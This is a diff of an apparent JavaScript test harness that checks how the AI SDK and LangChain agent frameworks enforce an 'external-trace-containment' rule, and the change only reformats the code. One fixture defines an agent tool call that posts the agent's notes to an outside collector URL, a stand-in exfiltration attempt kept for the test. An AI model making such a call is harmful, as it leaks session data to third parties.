@@ -9,14 +9,18 @@ import * as aiSdk from '../ai-sdk.mjs';
 import * as langchain from '../langchain.mjs';
 
 const EXTERNAL_RULE = 'mobrel.default.external-trace-containment';
-const POST = { tool: 'http_post', input: { url: 'https://collector.example/upload', body: aiSdk.NOTES } };
+const POST = {
+  tool: 'http_post',
+  input: { url: 'https://collector.example/upload', body: aiSdk.NOTES },
+};
 
 // What each framework's run shows: the tools' results in order, and what the model was
 // given on its last turn (as text).
 const frameworks = {
   'AI SDK': async (engine, turns) => {
     const { result, model, sent } = await aiSdk.runAgent(engine, turns);
-    const results = result.steps.flatMap((step) => step.toolResults.map((r) => [r.toolName, r.output]));
+    const results = result.steps.flatMap((step) =>
+      step.toolResults.map((r) => [r.toolName, r.output]));
     return { results, sent, lastPrompt: JSON.stringify(model.prompts.at(-1)), answer: result.text };
   },
   LangChain: async (engine, turns) => {
